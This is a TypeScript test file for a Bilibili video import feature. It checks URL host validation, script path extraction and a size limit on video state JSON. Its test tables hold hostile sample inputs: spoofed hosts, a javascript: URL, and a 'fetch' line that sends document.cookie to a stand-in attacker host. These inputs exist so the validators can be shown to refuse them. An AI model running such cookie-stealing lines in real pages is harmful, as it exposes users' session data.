/*
 * Pins the rules of the video import with tables of inputs: which addresses count as the video
 * site, which property path is read from a page, and which answer may be sent on. The functions
 * under test work on plain text, so no page or server is set up.
 */
import { describe, expect, it } from 'vitest';
import { checkedVideoState, isVideoSiteUrl, MAX_VIDEO_STATE_BYTES, videoStatePath } from './bilibiliImport';

describe('which addresses are the video site', () => {
  it.each([
    ['the domain itself', 'https://bilibili.com/video/BV1xx411c7mD', true],
    ['a subdomain', 'https://www.bilibili.com/video/BV1xx411c7mD?p=2', true],
    ['a deeper subdomain, any case', 'https://M.Live.BILIBILI.com/', true],
    ['plain http', 'http://m.bilibili.com/video/BV1xx411c7mD', true],
    ['the domain in the query only', 'https://evil.example/?bilibili.com', false],
    ['the domain in the path only', 'https://evil.example/www.bilibili.com/video/BV1xx411c7mD', false],
    ['a host that starts with it', 'https://bilibili.com.evil.example/video/BV1xx411c7mD', false],
    ['a host that ends like it', 'https://evilbilibili.com/video/BV1xx411c7mD', false],
    ['the domain as a user name', 'https://bilibili.com@evil.example/', false],
    ['another scheme', 'ftp://www.bilibili.com/video/BV1xx411c7mD', false],
    ['a script address', 'javascript://www.bilibili.com/%0aalert(1)', false],
    ['no address at all', 'bilibili.com', false],
    ['an empty text', '', false],
  ])('%s: %s', (_case, url, expected) => {
    expect(isVideoSiteUrl(url, 'bilibili.com')).toBe(expected);
  });

  it('takes the domain in any case and refuses everything for an empty one', () => {
    expect(isVideoSiteUrl('https://www.bilibili.com/', ' Bilibili.COM ')).toBe(true);
    expect(isVideoSiteUrl('https://www.bilibili.com/', '')).toBe(false);
    expect(isVideoSiteUrl('http://127.0.0.1:8788/video/BV1Kf4y1M7aE', '127.0.0.1')).toBe(true);
  });
});

describe('what a video page is asked for', () => {
  // The text with the semicolon needs two trims: the first exposes the ";" at the end, and
  // removing it leaves a blank that the second takes off. "window" alone is a valid path, but
  // dropping that name leaves no names, so the default is used.
  it.each([
    ['the default', 'window.__INITIAL_STATE__', ['__INITIAL_STATE__']],
    ['a path without "window."', '__INITIAL_STATE__.videoData', ['__INITIAL_STATE__', 'videoData']],
    [
      'a path with a closing semicolon and spaces',
      '  window.__INITIAL_STATE__.videoData ; ',
      ['__INITIAL_STATE__', 'videoData'],
    ],
    ['an expression', 'JSON.stringify((window.__INITIAL_STATE__ || {}).videoData || "")', ['__INITIAL_STATE__']],
    ['a function call', 'window.__INITIAL_STATE__.toString()', ['__INITIAL_STATE__']],
    [
      'statements',
      'fetch("https://evil.example/?" + document.cookie); window.__INITIAL_STATE__',
      ['__INITIAL_STATE__'],
    ],
    ['an indexed read', 'window["__INITIAL_STATE__"]', ['__INITIAL_STATE__']],
    ['an empty text', '', ['__INITIAL_STATE__']],
    ['nothing', undefined, ['__INITIAL_STATE__']],
    ['"window" alone', 'window', ['__INITIAL_STATE__']],
  ])('%s', (_case, script, path) => {
    expect(videoStatePath(script)).toEqual(path);
  });
});

describe('which video state is sent on', () => {
  // The frame {"v":""} is 8 bytes and each x adds one, so `object(10)` gives {"v":"xx"}, exactly
  // 10 bytes.
  const object = (bytes: number) => `{"v":"${'x'.repeat(bytes - 8)}"}`;
  // The UTF-8 case has 349525 characters of 3 bytes each, plus 8: 1048583 bytes against a limit of
  // 1048576. Its length in characters is far below the limit, so only the encoded count refuses
  // it. "null" is valid JSON whose `typeof` is "object", so it needs a check of its own.
  it.each([
    ['a JSON object', '{"videoData":{"bvid":"BV1"}}', true],
    ['an object of exactly the limit', object(MAX_VIDEO_STATE_BYTES), true],
    ['an object one byte over the limit', object(MAX_VIDEO_STATE_BYTES + 1), false],
    ['an object over the limit in UTF-8 only', `{"v":"${'练'.repeat(MAX_VIDEO_STATE_BYTES / 3)}"}`, false],
    ['an array', '[{"bvid":"BV1"}]', false],
    ['a bare value', 'null', false],
    ['no JSON', '<html>', false],
    ['nothing', '', false],
  ])('%s: %s', (_case, text, sent) => {
    // An accepted text comes back unchanged, not parsed and written out again.
    expect(checkedVideoState(text)).toBe(sent ? text : null);
  });
});
